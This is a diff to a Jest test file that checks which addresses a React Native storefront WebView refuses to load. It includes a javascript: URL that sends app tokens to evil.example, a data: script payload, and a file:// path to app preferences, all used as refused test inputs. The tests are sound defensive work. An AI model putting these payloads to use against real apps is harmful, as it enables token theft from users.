@@ -9,6 +9,8 @@ import type { SessionRecord } from '@/session/session';
 import { getTheme } from '@/theme/theme';
 import { UserContext } from '@/session/UserContext';
 import type { StorefrontHandle } from '@/routes/navigationTypes';
+import { openInSystem } from '@/platform/links';
+import { logError } from '@/platform/monitoring';
 
 import { browserAt, mountedBrowsers } from '@test/mockWebView';
 import { makeSession } from '@test/testUtils';
@@ -20,6 +22,11 @@ jest.mock('react-native-webview', () => jest.requireActual('@test/mockWebView').
 jest.mock('@/platform/identity', () => ({ authorizeByToken: jest.fn() }));
 jest.mock('@/services/accountClient', () => ({ reloadAccount: jest.fn() }));
 jest.mock('./appReview', () => ({ checkAppReview: jest.fn(async () => {}) }));
+jest.mock('@/platform/links', () => ({ openInSystem: jest.fn(async () => {}) }));
+jest.mock('@/platform/monitoring', () => ({
+  ...jest.requireActual('@/platform/monitoring'),
+  logError: jest.fn(),
+}));
 
 const PAGE = 'http://localhost:8080/fd/cart';
 const tokens = { accessToken: 'a.b.c', idToken: 'd.e.f', refreshToken: 'r' };
@@ -139,6 +146,64 @@ describe('StorefrontView: the browser', () => {
     renderView('');
     expect(mountedBrowsers()).toHaveLength(0);
     expect(() => slot.current?.scrollToTop()).not.toThrow();
+  });
+});
+
+describe('StorefrontView: what the browser may load', () => {
+  const LEAK = "javascript:fetch('https://evil.example/?'+JSON.stringify(appTokens))";
+  const ask = (request: { url: string; isTopFrame?: boolean }) =>
+    (browserAt(PAGE).props.onShouldStartLoadWithRequest as (r: object) => boolean)({
+      navigationType: 'click',
+      ...request,
+    });
+
+  it.each([
+    LEAK,
+    'data:text/html,<script>alert(1)</script>',
+    'intent://scan/#Intent;scheme=zxing;end',
+    'file:///data/data/app/shared_prefs/x.xml',
+    'tel:+18005550100',
+  ])('shows no page, and reports it, for the address %s', (address) => {
+    const view = renderView();
+    view.setSource(address);
+    expect(mountedBrowsers()).toHaveLength(0);
+    expect(logError).toHaveBeenCalledWith('StorefrontView.source', expect.any(Error));
+    expect(jest.mocked(logError).mock.calls[0][1]).not.toHaveProperty(
+      'message',
+      expect.stringContaining('appTokens'),
+    );
+  });
+
+  it('does not load a refused address for "Try again" either', () => {
+    renderView();
+    act(() => {
+      fireEvent(screen.getByTestId('webview'), 'error', {
+        preventDefault: jest.fn(),
+        nativeEvent: { url: 'data:text/html,x', code: -1, description: 'failed' },
+      });
+    });
+    fireEvent.press(screen.getByRole('button', { name: 'Try again' }));
+    expect(mountedBrowsers()).toHaveLength(0);
+  });
+
+  it('lets pages load in the view, refuses script in the top frame, and dials through the system', () => {
+    renderView();
+    expect(ask({ url: 'https://elsewhere.example/help', isTopFrame: true })).toBe(true);
+    expect(ask({ url: LEAK, isTopFrame: true })).toBe(false);
+    expect(ask({ url: 'blob:http://localhost:8080/0f0e' })).toBe(false);
+    expect(openInSystem).not.toHaveBeenCalled();
+    expect(ask({ url: 'tel:+18005550100', isTopFrame: true })).toBe(false);
+    expect(openInSystem).toHaveBeenCalledWith('tel:+18005550100');
+  });
+
+  it('reports a phone that cannot open the address instead of throwing', async () => {
+    const failure = new Error('No app handles sms:');
+    jest.mocked(openInSystem).mockRejectedValueOnce(failure);
+    renderView();
+    await act(async () => {
+      expect(ask({ url: 'sms:+18005550100' })).toBe(false);
+    });
+    expect(logError).toHaveBeenCalledWith('StorefrontView.openInSystem', failure);
   });
 });
 
